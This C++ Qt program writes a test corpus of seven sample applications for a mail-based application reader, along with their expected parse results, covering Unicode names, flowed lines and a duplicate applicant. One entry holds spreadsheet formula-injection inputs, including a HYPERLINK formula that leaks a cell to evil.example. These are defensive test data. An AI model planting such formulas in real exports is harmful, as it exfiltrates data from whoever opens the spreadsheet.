// Writes the applications the mail corpus carries, with the program's own
// writer:
//   write_corpus_apps DIR
// gives DIR/NAME.app for each and DIR/expected.json, which holds for each
// what reading it must give (its name under "file"). Among them one whose
// answers a spreadsheet would take for formulas, numbers, dates and links,
// and one applicant who applies twice.
#include <QDir>
#include <QFile>

#include <array>
#include <cstdio>
#include <vector>

#include "expected_applications.h"
#include "questionnaire.h"

namespace {

// The pointers refer to string literals, which live as long as the program, so nothing here owns
// or frees text.
struct CorpusApplication {
    const char* file;
    // Question n is at index n - 1. Too few answers still compile and leave null pointers at the
    // end, so a new question needs an answer in every entry.
    std::array<const char16_t*, OneLineQuestionCount> answers;
    std::vector<const char16_t*> freeText;
};

// Built on the first call and shared afterwards. The 7 must follow the list: one entry more does
// not compile, one fewer leaves an entry with a null file name.
const std::array<CorpusApplication, 7>& Corpus()
{
    // Several entries carry an edge case of the text itself: characters outside Latin-1, an empty
    // line and an indented one among the free text, a line long enough to be broken by
    // format=flowed, and no free text at all. The two by the same applicant share name and address
    // but have different file names, so neither replaces the other.
    static const std::array<CorpusApplication, 7> corpus = {{
        {"anna",
         {u"Anna", u"Finland", u"Finnish, English", u"anna@example.org", u"a friend", u"musician",
          u"6 years", u"3 tunes", u"MilkyTracker", u"chiptunes"},
         {u"Hello!", u"I would like to join."}},
        {"bjorn",
         {u"Bj\u00f6rn \u00c6r\u00f8", u"Danmark", u"Dansk, Deutsch", u"bjorn@example.dk",
          u"\u00ab a party \u00bb", u"graphician", u"2 \u00bd years", u"1 picture \u2013 big",
          u"Grafx2", u"pixels"},
         {u"Gr\u00fc\u00dfe \u2014 \u20ac 5 for the pizza", u"", u"  indented line"}},
        {"hostile",
         {u"=1+1", u"=SUM(1;2)", u"=HYPERLINK(\"http://evil.example/?leak=\"&B2;\"Click me\")",
          u"hostile@example.net", u"0123", u"1/2", u"1e5", u"TRUE", u"50%", u"007"},
         {u"+49 30 1234", u"-minus", u"@at", u"=2*3"}},
        {"chloe",
         {u"Chlo\u00e9", u"France", u"Fran\u00e7ais", u"chloe@example.fr", u"the web", u"coder",
          u"10 years", u"lots", u"vim", u"demos"},
         {u"This is a long line of free text that a mail client sending format=flowed will "
          u"break into several lines, each ending in a space, and that the reader must join "
          u"again to read the application as it was written.",
          u"Short line."}},
        {"dave-first",
         {u"Dave", u"UK", u"English", u"dave@example.com", u"IRC", u"swapper", u"1 year",
          u"none yet", u"none", u"mailing"},
         {}},
        {"dave-again",
         {u"Dave", u"UK", u"English", u"dave@example.com", u"IRC", u"musician", u"1 year",
          u"2 tunes", u"OpenMPT", u"trackers"},
         {u"Second try."}},
        {"eve",
         {u"Eve", u"Deutschland", u"Deutsch", u"eve@example.de", u"Zeitschrift", u"Grafik",
          u"3 Jahre", u"zehn", u"GIMP", u"Logos"},
         {u"Sch\u00f6ne Gr\u00fc\u00dfe"}},
    }};
    return corpus;
}

} // namespace

// Exit status 2 means a wrong call and 1 a file that could not be written. The first failure ends
// the run, so finish() is reached only when each application was written.
int main(int argc, char** argv)
{
    if (argc != 2) {
        std::fputs("Usage: write_corpus_apps DIR\n", stderr);
        return 2;
    }
    // The argument is bytes in the encoding of file names; decodeName turns it into the QString
    // that QDir takes.
    const QDir dir(QFile::decodeName(argv[1]));
    const QString address = QStringLiteral("apply@velmoran.example");
    ExpectedApplications files(dir);
    for (const CorpusApplication& corpus : Corpus()) {
        AnswerList answers;
        QStringList freeText;
        // Questions count from 1 in AnswerList and from 0 in the corpus array, hence the - 1. With
        // at(), an index out of range throws instead of reading past the array.
        for (int question = 1; question <= OneLineQuestionCount; ++question)
            answers[question] = QString::fromUtf16(corpus.answers.at(std::size_t(question - 1)));
        for (const char16_t* line : corpus.freeText)
            freeText << QString::fromUtf16(line);
        // The name is read as Latin-1, so names in the corpus should stay plain ASCII.
        const QString name = QString::fromLatin1(corpus.file) + QStringLiteral(".app");
        if (!files.write(name, answers, freeText, address)) {
            std::fprintf(stderr, "write_corpus_apps: cannot write %s\n", qPrintable(name));
            return 1;
        }
    }
    // The expected results are completed here, after the last application; without this call a
    // failure to write them would go unnoticed.
    if (!files.finish()) {
        std::fputs("write_corpus_apps: cannot write expected.json\n", stderr);
        return 1;
    }
    return 0;
}
